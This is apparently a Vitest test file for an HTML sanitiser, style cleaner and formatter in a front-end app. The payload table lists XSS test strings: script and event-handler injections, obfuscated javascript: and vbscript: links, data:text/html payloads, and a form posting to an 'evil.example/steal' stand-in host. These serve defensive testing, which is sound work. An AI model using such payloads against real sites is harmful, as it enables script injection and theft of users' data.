// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { sanitizeHtml, format, cleanStyle, isHttpUrl } from '@/utils/sanitize'
import { API_BASE } from '@/config'

/** Parses sanitised output so assertions look at the DOM, not at spelling. */
function dom(html: string): HTMLElement {
  // The div is never attached to the page, and script elements set through innerHTML don't run.
  // Parsing decodes entities, so a scheme spelled as "&#106;&#97;..." comes back as plain letters
  // that the checks below can match.
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

/** Every attribute value of the output, lower-cased. */
function attrValues(box: HTMLElement): string[] {
  // Lower-casing here is what lets the pattern in expectNothingActive work without an "i" flag:
  // "JaVaScRiPt:" is compared as "javascript:".
  return [...box.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => a.value.toLowerCase()))
}

/**
 * An empty box passes every check in here, so a sanitiser that threw everything away would too.
 * That is why the payload table also names a text that has to stay.
 */
function expectNothingActive(box: HTMLElement) {
  expect(
    box.querySelector('script, style, iframe, frame, object, embed, form, input, button, textarea, select, meta, link, svg, math, base'),
  ).toBeNull()
  for (const el of box.querySelectorAll('*')) {
    for (const a of el.attributes) {
      // The HTML parser lower-cases attribute names on HTML elements, so the prefix "on" also
      // finds "onClick". The second argument of expect is the label printed when the check fails.
      expect(a.name.startsWith('on'), `${el.tagName} ${a.name}`).toBe(false)
      expect(['srcset', 'formaction', 'action', 'xlink:href', 'class', 'id'].includes(a.name), a.name).toBe(false)
    }
  }
  for (const v of attrValues(box)) {
    // "data:text" is matched rather than "data:" because pictures may carry data:image addresses.
    // Here url( is refused whatever it points to, and \s* also catches a space put before the
    // bracket.
    expect(v).not.toMatch(/javascript:|vbscript:|data:text|expression\s*\(|url\s*\(/)
  }
}

describe('sanitizeHtml: hostile payloads', () => {
  // Each row holds the case name, the payload and a text that must still be readable afterwards. A
  // new row needs a kept text that sits outside whatever the sanitiser removes with its content,
  // as "正文" stands beside the script and not inside it.
  const cases: Array<[string, string, string]> = [
    ['script tag', '<p>安全文本</p><script>alert(1)</script>', '安全文本'],
    ['script with src', '<div>正文<script src="http://evil.example/x.js"></script></div>', '正文'],
    ['img onerror', '<img src="x" onerror="alert(1)">图片后文字', '图片后文字'],
    ['img onerror with valid src', '<img src="https://cdn.example/a.png" onerror="alert(1)" onload="alert(2)"><p>说明</p>', '说明'],
    ['svg onload', '<svg onload="alert(1)"><circle r="5"/></svg><p>矢量图后</p>', '矢量图后'],
    ['svg script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)">svg链接</a></svg><p>之后</p>', '之后'],
    ['javascript: link', '<a href="javascript:alert(1)">点我</a>', '点我'],
    ['mixed-case javascript: link', '<a href="JaVaScRiPt:alert(1)">大小写</a>', '大小写'],
    ['entity-encoded javascript: link', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">实体</a>', '实体'],
    ['hex entities and tab in scheme', '<a href="jav&#x09;ascript&#x3A;alert(1)">制表符</a>', '制表符'],
    ['leading spaces and newline', '<a href="  \njavascript:alert(1)">空白</a>', '空白'],
    ['vbscript: link', '<a href="vbscript:msgbox(1)">vb</a>', 'vb'],
    ['data:text/html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">数据链接</a>', '数据链接'],
    ['data:image link (only pictures may use data:)', '<a href="data:image/png;base64,AAAA">图链接</a>', '图链接'],
    ['javascript: img src', '<img src="javascript:alert(1)"><span>图</span>', '图'],
    ['data:text/html img src', '<img src="data:text/html,<script>alert(1)</script>"><span>图二</span>', '图二'],
    ['iframe', '<iframe src="https://evil.example"></iframe><p>框架外</p>', '框架外'],
    ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>后文', '后文'],
    ['style tag', '<style>body{display:none}</style><p>样式外</p>', '样式外'],
    ['style attribute expression()', '<p style="width: expression(alert(1)); color: red">表达式</p>', '表达式'],
    ['style attribute url(javascript:)', '<div style="background-image: url(javascript:alert(1))">背景</div>', '背景'],
    ['style attribute escaped url', '<div style="background:\\75 rl(x)">转义</div>', '转义'],
    ['style position overlay', '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">盖层</div>', '盖层'],
    [
      'form and input',
      '<form action="https://evil.example/steal"><input name="pwd" value="x"><button formaction="javascript:alert(1)">提交</button></form>',
      '提交',
    ],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>刷新</p>', '刷新'],
    ['object', '<object data="https://evil.example/x.swf"></object><p>对象</p>', '对象'],
    ['embed', '<embed src="https://evil.example/x.swf"><p>嵌入</p>', '嵌入'],
    ['srcset with javascript:', '<img src="https://cdn.example/a.png" srcset="javascript:alert(1) 2x"><p>多图</p>', '多图'],
    ['link stylesheet and base', '<link rel="stylesheet" href="https://evil.example/a.css"><base href="https://evil.example/"><p>基址</p>', '基址'],
    ['event attribute on a harmless tag', '<p onclick="alert(1)" onmouseover="alert(2)">点击段落</p>', '点击段落'],
    ['math with a link', '<math><mi xlink:href="javascript:alert(1)">数学</mi></math><p>公式后</p>', '公式后'],
    ['align with a script value', '<p align="javascript:alert(1)">对齐</p>', '对齐'],
    ['class and id (app styles, clobbering)', '<div class="van-overlay" id="app">类名</div>', '类名'],
    ['unclosed comment trick', '<p>前</p><!--<img src=x onerror=alert(1)>--><p>后面</p>', '后面'],
  ]

  it.each(cases)('%s', (_name, payload, kept) => {
    const out = sanitizeHtml(payload)
    const box = dom(out)
    expectNothingActive(box)
    // This looks at the raw string because the DOM walk visits elements and their attributes only.
    // Script code left behind as plain text, or inside a comment as in the last row, would pass
    // expectNothingActive and is caught here.
    expect(out).not.toMatch(/alert\(|msgbox/i)
    // The check is "contains", not "equals", so a row leaves open whether other text of the
    // payload stays, such as "svg链接" in the svg script row.
    expect(box.textContent).toContain(kept)
  })

  it('keeps the harmless declarations of a style that also held a hostile one', () => {
    const box = dom(sanitizeHtml('<p style="width: expression(alert(1)); color: red; font-size: 16px">x</p>'))
    // Of three declarations the first goes and the other two keep their order, joined by ";" with
    // no spaces and no closing semicolon. One bad declaration must not cost the paragraph its
    // whole style attribute.
    expect(box.querySelector('p')!.getAttribute('style')).toBe('color:red;font-size:16px')
  })

  it('drops the target of a source link and keeps links from opening on the app itself', () => {
    // Both attributes arrive with values of their own, so this shows that "_top" and "opener" are
    // replaced and not merely filled in when absent.
    const box = dom(sanitizeHtml('<a href="https://example.com/a" target="_top" rel="opener">外链</a>'))
    const a = box.querySelector('a')!
    expect(a.getAttribute('target')).toBe('_blank')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
  })

  it('returns an empty text for empty, null and undefined bodies', () => {
    // All three give the empty string itself; a plain string conversion would show the words
    // "null" or "undefined" to the reader.
    expect(sanitizeHtml('')).toBe('')
    expect(sanitizeHtml(null)).toBe('')
    expect(sanitizeHtml(undefined)).toBe('')
  })
})

describe('sanitizeHtml: the content that must survive', () => {
  it('keeps paragraphs, headings, inline marks, line breaks and blockquotes', () => {
    const html =
      '<h2>第一条</h2><p>甲方<b>应当</b><strong>按时</strong><i>支付</i><em>费用</em><u>下划线</u><br>第二行</p>' +
      '<blockquote>引用</blockquote><section><div><span>嵌套</span></div></section>'
    const box = dom(sanitizeHtml(html))
    expect(box.querySelector('h2')!.textContent).toBe('第一条')
    // Six is one each of b, strong, i, em, u and br, all still inside the paragraph. A tag that
    // was unwrapped to its text would lower the count.
    expect(box.querySelectorAll('p b, p strong, p i, p em, p u, p br')).toHaveLength(6)
    expect(box.querySelector('blockquote')!.textContent).toBe('引用')
    expect(box.querySelector('section div span')!.textContent).toBe('嵌套')
  })

  it('keeps lists and tables with their spans', () => {
    const html =
      '<ul><li>一</li><li>二</li></ul><ol><li>甲</li></ol>' +
      '<table><thead><tr><th colspan="2">表头</th></tr></thead><tbody><tr><td rowspan="2" width="50%">格</td><td>格2</td></tr></tbody></table>'
    const box = dom(sanitizeHtml(html))
    expect(box.querySelectorAll('ul li')).toHaveLength(2)
    expect(box.querySelectorAll('ol li')).toHaveLength(1)
    expect(box.querySelector('th')!.getAttribute('colspan')).toBe('2')
    // querySelector gives the first cell, the one that carries rowspan and width. The width has to
    // keep its percent sign.
    const td = box.querySelector('td')!
    expect(td.getAttribute('rowspan')).toBe('2')
    expect(td.getAttribute('width')).toBe('50%')
  })

  it('keeps http(s) pictures and data:image pictures', () => {
    const box = dom(
      sanitizeHtml(
        '<img src="https://cdn.example/a.png" alt="图一"><img src="http://cdn.example/b.jpg"><img src="data:image/png;base64,iVBORw0KGgo=">',
      ),
    )
    const srcs = [...box.querySelectorAll('img')].map((i) => i.getAttribute('src'))
    // Comparing the whole list checks order and count as well as the addresses, and that the
    // base64 text comes through unchanged.
    expect(srcs).toEqual(['https://cdn.example/a.png', 'http://cdn.example/b.jpg', 'data:image/png;base64,iVBORw0KGgo='])
    expect(box.querySelector('img')!.getAttribute('alt')).toBe('图一')
  })

  it('keeps http(s) links, opening in a new window without opener', () => {
    const box = dom(sanitizeHtml('<a href="https://example.com/x?a=1&amp;b=2">协议</a> <a href="http://example.com/">二</a>'))
    const links = [...box.querySelectorAll('a')]
    // The source writes "&amp;" and getAttribute returns it decoded, so a single "&" is expected.
    // A doubly escaped address would read "&amp;b=2" here and fail.
    expect(links.map((a) => a.getAttribute('href'))).toEqual(['https://example.com/x?a=1&b=2', 'http://example.com/'])
    for (const a of links) {
      expect(a.getAttribute('rel')).toBe('noopener noreferrer')
      expect(a.getAttribute('target')).toBe('_blank')
    }
  })

  it('drops relative and non-web link targets but keeps the link text', () => {
    const box = dom(sanitizeHtml('<a href="/pages/user/index">站内</a><a href="mailto:a@b.c">邮件</a><a href="tel:123">电话</a>'))
    // The link elements may stay, but without href they lead nowhere. A site-relative address is
    // dropped for links, whereas format resolves one for pictures.
    for (const a of box.querySelectorAll('a')) expect(a.hasAttribute('href')).toBe(false)
    expect(box.textContent).toBe('站内邮件电话')
  })
})

describe('cleanStyle', () => {
  // The expected side is the normal form: property names in lower case, values in their own case
  // ("COLOR: Red" gives "color:Red"), and "!important" removed. Limits depend on unit and
  // property: width:1200px goes while width:100% stays, and background-color stays while the
  // shorthand background goes.
  it.each([
    ['color: #333; font-size: 14px; text-align: center', 'color:#333;font-size:14px;text-align:center'],
    ['background-color: rgba(0, 0, 0, 0.5); line-height: 1.8', 'background-color:rgba(0, 0, 0, 0.5);line-height:1.8'],
    ['margin: 0 auto; padding: 10px 20px', 'margin:0 auto;padding:10px 20px'],
    ['font-weight: bold !important', 'font-weight:bold'],
    ['margin-top: -400px; color: red', 'color:red'],
    ['width: 1200px; width: 100%; max-width: 100%; height: 300px; height: auto', 'width:100%;max-width:100%;height:auto'],
    ['position: absolute; z-index: 10; display: none', ''],
    ['font-family: "x"; content: "y"; behavior: url(a.htc)', ''],
    ['color: var(--x); color: attr(title); background: red', ''],
    ['COLOR: Red', 'color:Red'],
  ])('%s', (input, expected) => {
    expect(cleanStyle(input)).toBe(expected)
  })

  // Limits are judged per declaration, and repeated properties are not merged: 14px, 3em and 150%
  // all stay while 4em and 400% go. One length out of range drops its whole declaration, as in
  // "padding:10px 5000px". A negative value can pass for vertical-align (-0.2em) but not for
  // text-indent (-2em), and a bare number passes as line-height 1.8 but not as margin 5.
  it.each([
    // Lengths that fill or leave the screen go; ordinary ones stay.
    ['font-size:2000px', ''],
    ['font-size:14px;font-size:3em;font-size:150%;font-size:4em;font-size:400%', 'font-size:14px;font-size:3em;font-size:150%'],
    ['border:3000px solid red', ''],
    ['border:1px solid rgb(200, 200, 200);border:2px dashed #123456', 'border:1px solid rgb(200, 200, 200);border:2px dashed #123456'],
    ['padding:5000px', ''],
    ['padding:10px 20px;padding:10px 5000px;padding:90%', 'padding:10px 20px'],
    ['text-indent:-9999px;text-indent:-2em', ''],
    ['text-indent:2em', 'text-indent:2em'],
    ['line-height:1.8;line-height:200;line-height:24px', 'line-height:1.8;line-height:24px'],
    ['letter-spacing:-5px;letter-spacing:1px', 'letter-spacing:1px'],
    ['vertical-align:-0.2em;vertical-align:-900px', 'vertical-align:-0.2em'],
    ['font-size:1e3px;padding:10vw;margin:5 auto', ''],
    ['margin:0 auto;font-size:10.5pt', 'margin:0 auto;font-size:10.5pt'],
  ])('bounds lengths: %s', (input, expected) => {
    expect(cleanStyle(input)).toBe(expected)
  })
})

describe('format', () => {
  it('makes pictures fit the width and keeps their harmless style', () => {
    const box = dom(
      format('<p><img src="https://cdn.example/a.png" style="border: 1px solid #ccc; max-width: 50%; height: 300px" width="800" height="600"></p>'),
    )
    const img = box.querySelector('img')!
    // The border is kept, while max-width goes from 50% to 100% and height from 300px to auto. In
    // CSS these two outrank the width="800" and height="600" attributes, so the picture shrinks in
    // proportion on a narrow screen.
    expect(img.getAttribute('style')).toBe('border:1px solid #ccc;max-width:100%;height:auto')
    expect(img.getAttribute('src')).toBe('https://cdn.example/a.png')
  })

  it.each([
    ['//cdn.example/a.png', new URL('//cdn.example/a.png', API_BASE).href],
    ['/upload/a.png', new URL('/upload/a.png', API_BASE).href],
    ['upload/a.png', new URL('upload/a.png', API_BASE + '/').href],
  ])('resolves the picture address %s against the back-end', (src, expected) => {
    const img = dom(format(`<img src="${src}">`)).querySelector('img')!
    expect(img.getAttribute('src')).toBe(expected)
    expect(isHttpUrl(img.getAttribute('src'))).toBe(true)
  })

  it('takes another base for pictures when the caller names one', () => {
    // The caller's base takes the place of API_BASE for this call, so content from another host
    // finds its own pictures.
    const img = dom(format('<img src="/a.png">', { imageBase: 'https://cms.example/' })).querySelector('img')!
    expect(img.getAttribute('src')).toBe('https://cms.example/a.png')
  })

  it('still refuses hostile pictures and links', () => {
    // URL parsers strip leading spaces and inner tabs, so the second address is still a
    // javascript: one. Resolving it against the base does not change that, since it already has a
    // scheme.
    const box = dom(
      format('<img src="javascript:alert(1)"><img src="  jav\tascript:alert(1)"><a href="javascript:alert(1)">x</a><script>alert(1)</script>'),
    )
    expectNothingActive(box)
    // expectNothingActive alone would accept a leftover "jav\tascript:", as its pattern wants the
    // letters unbroken. Here the src has to be gone entirely.
    for (const img of box.querySelectorAll('img')) expect(img.hasAttribute('src')).toBe(false)
  })

  it('gives output that the renderer keeps exactly as it is', () => {
    const body =
      '<h3 style="text-align:center">协议</h3><p style="color:#666">正文<a href="https://example.com">链接</a></p>' +
      '<img src="/upload/a.png"><table><tr><td>格</td></tr></table>'
    // After this first pass the picture address is absolute and its style is set, so a second pass
    // has to find nothing left to change.
    const once = format(body)
    // Equality is on the string, so attribute order, spacing and escaping must be stable too. If
    // they were not, text that goes through format and then the sanitiser would differ from what
    // format returned.
    expect(sanitizeHtml(once)).toBe(once)
    expect(format(once)).toBe(once)
  })

  it('gives an empty body for a missing text', () => {
    expect(format(undefined)).toBe('')
    expect(format(null)).toBe('')
  })
})
